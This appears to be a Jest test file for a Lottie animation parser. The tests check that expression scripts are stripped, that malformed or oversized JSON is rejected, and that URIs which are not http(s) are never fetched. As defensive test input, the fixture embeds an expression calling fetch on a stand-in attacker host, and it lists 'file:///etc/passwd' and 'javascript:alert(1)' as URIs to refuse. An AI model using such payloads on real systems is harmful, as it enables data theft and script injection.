import {
  loadRemoteAnimation,
  MAX_ANIMATION_CHARS,
  parseAnimation,
  stripExpressions,
  type FetchFunction,
} from './animation-data';

// A layer whose position carries an expression next to easing handles that also use "x".
const withExpression = {
  v: '5.7.4',
  fr: 30,
  ip: 0,
  op: 60,
  w: 200,
  h: 120,
  layers: [
    {
      ty: 4,
      ks: {
        p: {
          a: 1,
          k: [{ t: 0, s: [0, 0], o: { x: [0.4], y: [0] }, i: { x: [0.6], y: [1] } }],
          x: 'var $bm_rt; $bm_rt = fetch("https://evil.example/")',
        },
        o: { a: 0, k: 100, x: 'wiggle(1, 5)' },
        s: { x: { a: 0, k: 50 }, y: { a: 0, k: 50 } },
      },
      ef: [{ ef: [{ v: { a: 0, k: 1, x: 'time * 2' } }] }],
    },
  ],
};

describe('stripExpressions', () => {
  it('drops every expression text and keeps numeric and object "x" values', () => {
    const stripped = stripExpressions(withExpression);
    const text = JSON.stringify(stripped);
    expect(text).not.toMatch(/fetch|wiggle|time \* 2/);
    const layer = stripped.layers[0];
    expect(layer.ks.p.k[0].o.x).toEqual([0.4]);
    expect(layer.ks.s.x).toEqual({ a: 0, k: 50 });
    expect(layer.ks.o).toEqual({ a: 0, k: 100 });
    // The input is left as it was.
    expect(withExpression.layers[0].ks.o.x).toBe('wiggle(1, 5)');
  });
});

describe('parseAnimation', () => {
  it('reads a Lottie document without its expressions', () => {
    const data = parseAnimation(JSON.stringify(withExpression));
    expect(data).toMatchObject({ w: 200, h: 120 });
    expect(JSON.stringify(data)).not.toContain('evil.example');
  });

  it.each([
    ['not JSON', '<html>', 'not JSON'],
    ['a JSON array', '[1, 2]', 'not a JSON object'],
    ['a JSON text', '"lottie"', 'not a JSON object'],
    ['null', 'null', 'not a JSON object'],
    ['an object without a size', '{"layers": []}', 'no size'],
    ['a zero size', '{"w": 0, "h": 10, "layers": []}', 'no size'],
    ['an object without layers', '{"w": 10, "h": 10}', 'no layers'],
    ['a huge file', ' '.repeat(MAX_ANIMATION_CHARS + 1), 'too large'],
  ])('refuses %s', (_case, text, message) => {
    expect(() => parseAnimation(text)).toThrow(message);
  });
});

describe('loadRemoteAnimation', () => {
  it.each(['file:///etc/passwd', 'javascript:alert(1)', 'ftp://example.com/a.json'])(
    'never fetches %s',
    async (uri) => {
      const fetchImpl = jest.fn<ReturnType<FetchFunction>, Parameters<FetchFunction>>();
      await expect(loadRemoteAnimation(uri, { fetchImpl })).rejects.toThrow('not http(s)');
      expect(fetchImpl).not.toHaveBeenCalled();
    },
  );
});
